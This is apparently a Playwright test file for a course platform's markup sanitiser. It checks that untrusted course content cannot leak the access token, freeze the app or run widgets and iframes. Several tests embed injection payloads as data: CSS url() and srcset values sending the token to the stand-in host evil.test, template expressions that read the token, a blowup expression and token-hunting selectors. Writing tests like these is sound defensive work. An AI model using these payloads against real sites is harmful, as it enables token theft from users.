import type { Page } from '@playwright/test'
import type { Platform } from '../platform/platform.ts'
import { heartRhythmVideo } from '../platform/records/files.ts'
import { localDeployment } from '../settings/deployment.ts'
import { openAs } from './sign-in.ts'
import { expect, test } from './test.ts'

const { CAVORA_API_HOST: api, CAVORA_IMAGES_HOST: images } = localDeployment

/**
 * Returns a list of the URLs that the page requests from a foreign host. The list grows with each request.
 */
async function recordForeignRequests(page: Page) {
  const asked: string[] = []
  await page.route('http://evil.test/**', (route) => {
    asked.push(route.request().url())
    return route.abort()
  })
  return asked
}

/** Signs in and opens a course step with this content. */
async function openStep(page: Page, platform: Platform, content: string) {
  platform.records.stepContents[1201] = content
  await openAs(page, 'Noor', 'course/first-aid/classroom/1201')
}

const tokenFor = (platform: Platform, path: string) =>
  platform.requestsTo(`GET ${path}`).at(-1)?.query.get('access_token')

test('a course step shows private pictures in all attributes and styles that can contain one', async ({
  page,
  platform,
}) => {
  const file = (id: number) => `{{ fileUrl }}/${id}/view{{ fileToken }}`
  await openStep(
    page,
    platform,
    `<img src="${file(801)}" width="90"><img srcset="${file(802)} 1x" width="90">
    <p style="height: 5rem; background: url('${file(803)}') center / cover">Behind</p>
    <video poster="${file(804)}" width="90"></video>
    <video-player type="orvane" video-id="${heartRhythmVideo}" poster="${file(805)}"></video-player>`,
  )
  for (const id of [801, 802, 803, 804, 805]) {
    await expect.poll(() => tokenFor(platform, `/files/v1/${id}/view`)).toBeTruthy()
  }
})

test('the markup of a course step can neither send the access token to a foreign host nor freeze the app', async ({
  page,
  platform,
}) => {
  const asked = await recordForeignRequests(page)
  const file = `${api}/files/v1/55/view{{ fileToken }}`
  await openStep(
    page,
    platform,
    `<p style="${api}/;background:url(http://evil.test/a?access_token={{''}}">a</p>
    <p style="background: url('http://evil.test/b?url(${file})')">b</p>
    <img srcset="http://evil.test/c?,${file}"><img src="http://evil.test/d?{{ accessToken }}">
    <p>{{ a=[1]; ${'a=[a,a];'.repeat(40)} a }}The end</p>`,
  )
  await expect(page.getByText('The end')).toBeVisible()
  await expect.poll(() => asked.length).toBe(4)
  const { authorization } = platform.requests.findLast(
    ({ headers }) => headers.authorization,
  )!.headers
  expect(asked.join()).not.toContain(authorization!.split(' ')[1])
})

test('widgets find elements only by id or class, so that a selector cannot search the page for the access token', async ({
  page,
  platform,
}) => {
  const player = (controls: string) =>
    `<video-player type="orvane" video-id="${heartRhythmVideo}" controls="${controls}"></video-player>`
  await openStep(
    page,
    platform,
    `<img src="${images}/55/view" width="90"><div class="spy"></div><div id="bar"></div>
    <span view-file="9511" has-auto-click="article:has([src*=access_token])">Spy</span>
    <span view-file="9512" has-auto-click="#sheet">Read <b id="sheet">the sheet</b></span>
    ${player('[src*=access_token] ~ .spy')}${player('#bar')}`,
  )
  await expect(page.locator('#user-content-bar .vjs-control-bar')).toBeAttached()
  await expect(page.locator('.video-player .vjs-control-bar')).toHaveCount(1)
  await page.locator('#user-content-bar').getByRole('button', { name: 'Play', exact: true }).tap()
  await expect(page.locator('video').last()).toHaveJSProperty('paused', false)
  await page.getByText('Spy').click()
  await page.getByText('the sheet').click()
  await expect(page.getByRole('dialog', { name: 'sheet-9512' })).toBeVisible()
  expect(platform.requestsTo('GET /files/v1/9511')).toEqual([])
})

test('the areas of an image map behave like other links', async ({ page, platform }) => {
  await openStep(
    page,
    platform,
    `<img src="${images}/55/view" alt="The ward" width="200" usemap="#ward">
    <map name="ward">
      <area shape="rect" coords="0,0,100,100" href="https://www.example.org/">
      <area shape="rect" coords="100,0,200,100" href="/demo/be/en/pages/faq">
    </map>`,
  )
  const ward = page.getByAltText('The ward')
  await expect(ward).toHaveJSProperty('complete', true)
  const tapAt = (x: number) => ward.tap({ position: { x, y: 20 }, force: true })
  await tapAt(50)
  const question = page.getByRole('dialog', { name: 'External link' })
  await question.getByText('Cancel').click()
  await expect(question).toBeHidden()
  await tapAt(150)
  await expect(page).toHaveURL(/\/#\/demo\/be\/en\/pages\/faq$/)
})

test('a table keeps its widths and its alignment, and a wide one can be scrolled sideways', async ({
  page,
  platform,
}) => {
  await openStep(
    page,
    platform,
    `<table width="100%"><tr><th width="20%">Dose</th><td align="right">5 mg</td></tr></table>
    <table><tr>${'<td>Monday</td>'.repeat(7)}</tr></table>`,
  )
  const widthOf = async (selector: string) =>
    (await page.locator(selector).first().boundingBox())!.width
  await expect(page.getByText('5 mg')).toHaveCSS('text-align', /right/)
  const room = await widthOf('.page-markup:has(table)')
  expect(await widthOf('tr')).toBeCloseTo(room, -1)
  expect(await widthOf('th')).toBeCloseTo(room / 5, -1)
  await page.getByText('Monday').last().scrollIntoViewIfNeeded()
  await expect(page.getByText('Monday').last()).toBeInViewport()
  await expect(page.getByText('Dose')).toBeInViewport()
})

test('the description of a file is shown as rich text, and cannot run expressions, widgets or iframes', async ({
  page,
  platform,
}) => {
  const asked = await recordForeignRequests(page)
  platform.records.pages[0]!.content.content = '<cavora-library></cavora-library>'
  const line = platform.records.library.find(({ id }) => id === 514)!
  line.content!.description = `Open <b>day and night</b>.\nFor {{ user.email }}:<ul><li><a href="https://www.example.org/">the list</a></li></ul>
    <img alt="The package" src="${api}/files/v1/55/view">
    <img src="${api}/qln/v2/leave?access_token=">
    <p style="position: fixed; inset: 0; background: url(http://evil.test/a)">Cover</p>
    <iframe src="https://www.example.org/"></iframe>
    <cavora-how-to-join></cavora-how-to-join>`
  await openAs(page, 'Noor', 'pages/about')
  await page.getByRole('button', { name: 'The national poison line', exact: true }).click()

  const dialog = page.getByRole('dialog', { name: 'The national poison line' })
  await expect(dialog).toContainText('For {{ user.email }}')
  await expect.poll(() => tokenFor(platform, '/55/view')).toBeTruthy()
  await expect.poll(() => tokenFor(platform, '/qln/v2/leave')).toBe('')
  await dialog.getByRole('link', { name: 'the list' }).click()
  await expect(page.getByRole('dialog', { name: 'External link' })).toBeVisible()
  await expect(page.locator('iframe')).toHaveCount(0)
  await expect(page.getByText('How to Join?')).toHaveCount(0)
  expect(asked).toEqual([])
})
